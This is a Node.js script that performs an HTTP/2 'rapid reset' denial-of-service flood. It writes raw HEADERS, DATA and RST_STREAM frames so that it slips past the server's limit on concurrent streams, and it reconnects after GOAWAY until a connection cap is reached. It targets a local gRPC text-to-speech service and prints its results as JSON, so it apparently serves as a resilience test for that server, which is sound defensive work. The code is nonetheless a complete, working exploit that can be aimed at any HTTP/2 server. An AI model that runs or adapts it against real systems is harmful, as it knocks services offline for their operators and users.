'use strict';
// Rapid reset: streams opened and cancelled at once, HEADERS, DATA and
// RST_STREAM(CANCEL) back to back, so that the server's limit of concurrent
// streams never holds them back. Written as raw HTTP/2 frames over `net`:
// Node's http2 client keeps the HEADERS of streams beyond the server's limit
// queued, and drops a queued stream that is closed, so that only the first
// 32 of a flood ever reach the wire. When the server closes a connection the
// flood goes on on a new one, up to --max_connections.
//
//   node reset_flood.js --port P [--streams 5000] [--chars 1000] [--batch 100]
//
// Prints one JSON line: streams opened and resets sent, connections used,
// what the server sent back, and whether it answered a PING sent after the
// last reset (so it read them all).

const net = require('net');
const { englishText, parseArgs, requestBody, report } = require('./grpc_wire');

const args = parseArgs({
  port: 0, host: '127.0.0.1', streams: 5000, chars: 1000, voice: 'bm_george',
  method: 'GenerateTTSStream', batch: 100, max_connections: 50, timeout_ms: 60000,
});

const FRAME = { DATA: 0, HEADERS: 1, RST_STREAM: 3, SETTINGS: 4, PING: 6, GOAWAY: 7, WINDOW_UPDATE: 8 };
const CANCEL = 8;
const PREFACE = Buffer.from('PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n');
const PING_DATA = Buffer.from('floodend');

function frame(type, flags, stream, payload = Buffer.alloc(0)) {
  const head = Buffer.alloc(9);
  head.writeUIntBE(payload.length, 0, 3);
  head[3] = type;
  head[4] = flags;
  head.writeUInt32BE(stream, 5);
  return Buffer.concat([head, payload]);
}

// HPACK integer with an n-bit prefix and the first byte's high bits.
function hpackInt(value, bits, high) {
  const max = (1 << bits) - 1;
  if (value < max) return [high | value];
  const out = [high | max];
  for (value -= max; value >= 128; value >>>= 7) out.push((value & 0x7f) | 0x80);
  out.push(value);
  return out;
}

// Every field as a literal without indexing and with a new name: no state
// shared between the streams.
function hpackBlock(headers) {
  const bytes = [];
  for (const [name, value] of headers) {
    bytes.push(0x00);
    for (const s of [name, value]) {
      const b = Buffer.from(s);
      bytes.push(...hpackInt(b.length, 7, 0x00), ...b);
    }
  }
  return Buffer.from(bytes);
}

const authority = `${args.host}:${args.port}`;
const block = hpackBlock([
  [':method', 'POST'], [':scheme', 'http'], [':path', `/experimental.users.wendlemoor.llm.tts_grpc.TTSService/${args.method}`],
  [':authority', authority], ['content-type', 'application/grpc'], ['te', 'trailers'],
]);
const body = requestBody(englishText(args.chars), args.voice);
const rst = Buffer.alloc(4);
rst.writeUInt32BE(CANCEL);

function openAndReset(stream) {
  return Buffer.concat([
    frame(FRAME.HEADERS, 0x4 /* END_HEADERS */, stream, block),
    frame(FRAME.DATA, 0x1 /* END_STREAM */, stream, body),
    frame(FRAME.RST_STREAM, 0, stream, rst),
  ]);
}

const result = {
  attack: 'reset_flood', streams: 0, resets: 0, connections: 0, goaways: [], rst_received: 0,
  headers_received: 0, data_bytes_received: 0, ping_acked: false, elapsed_ms: 0, errors: [],
};
const started = Date.now();

function finish() {
  result.elapsed_ms = Date.now() - started;
  report(result);
  process.exit(0);
}
setTimeout(() => {
  result.errors.push(`not finished within ${args.timeout_ms} ms`);
  finish();
}, args.timeout_ms).unref();

function connect() {
  if (result.connections >= args.max_connections) {
    result.errors.push(`the server closed ${result.connections} connections`);
    finish();
    return;
  }
  ++result.connections;
  const socket = net.connect(args.port, args.host);
  let nextStream = 1;
  let pending = Buffer.alloc(0);
  let closed = false;
  let pingSent = false;
  let goaway = null;

  function flood() {
    while (!closed && result.streams < args.streams) {
      const frames = [];
      for (let i = 0; i < args.batch && result.streams < args.streams; ++i) {
        frames.push(openAndReset(nextStream));
        nextStream += 2;
        ++result.streams;
        ++result.resets;
      }
      if (!socket.write(Buffer.concat(frames))) {
        socket.once('drain', flood);
        return;
      }
    }
    if (!closed && !pingSent) {
      pingSent = true;
      socket.write(frame(FRAME.PING, 0, 0, PING_DATA));
    }
  }

  function onFrame(type, flags, stream, payload) {
    switch (type) {
      case FRAME.SETTINGS:
        if (!(flags & 0x1)) socket.write(frame(FRAME.SETTINGS, 0x1, 0));
        break;
      case FRAME.PING:
        if (flags & 0x1) {
          if (payload.equals(PING_DATA)) {
            result.ping_acked = true;
            socket.end();
            finish();
          }
        } else {
          socket.write(frame(FRAME.PING, 0x1, 0, payload));
        }
        break;
      case FRAME.GOAWAY:
        goaway = { last_stream: payload.readUInt32BE(0) & 0x7fffffff, code: payload.readUInt32BE(4) };
        result.goaways.push(goaway);
        // The server takes no more streams here: go on on a new connection.
        if (!result.ping_acked) socket.destroy();
        break;
      case FRAME.RST_STREAM:
        ++result.rst_received;
        break;
      case FRAME.HEADERS:
        ++result.headers_received;
        break;
      case FRAME.DATA: {
        // Keeps the connection's window open, so that the server is never
        // held back by it.
        result.data_bytes_received += payload.length;
        if (payload.length > 0) {
          const increment = Buffer.alloc(4);
          increment.writeUInt32BE(payload.length);
          socket.write(frame(FRAME.WINDOW_UPDATE, 0, 0, increment));
        }
        break;
      }
      default:
        break;
    }
  }

  socket.on('connect', () => {
    socket.write(Buffer.concat([PREFACE, frame(FRAME.SETTINGS, 0, 0)]));
    flood();
  });
  socket.on('data', (chunk) => {
    pending = Buffer.concat([pending, chunk]);
    while (pending.length >= 9) {
      const length = pending.readUIntBE(0, 3);
      if (pending.length < 9 + length) break;
      onFrame(pending[3], pending[4], pending.readUInt32BE(5) & 0x7fffffff, pending.subarray(9, 9 + length));
      pending = pending.subarray(9 + length);
    }
  });
  socket.on('error', (err) => {
    if (result.connections === 1 && result.streams === 0) result.errors.push(`connect: ${err.code}`);
  });
  socket.on('close', () => {
    closed = true;
    if (result.ping_acked) return;
    if (result.errors.length > 0) {
      finish();
      return;
    }
    // Closed by the server before it answered the PING: the streams it had
    // not read count again on the next connection.
    const read = goaway ? Math.ceil(goaway.last_stream / 2) : 0;
    const sentHere = (nextStream - 1) / 2;
    result.streams -= sentHere - Math.min(read, sentHere);
    result.resets -= sentHere - Math.min(read, sentHere);
    connect();
  });
}

if (!args.port) {
  result.errors.push('no --port');
  finish();
} else {
  connect();
}
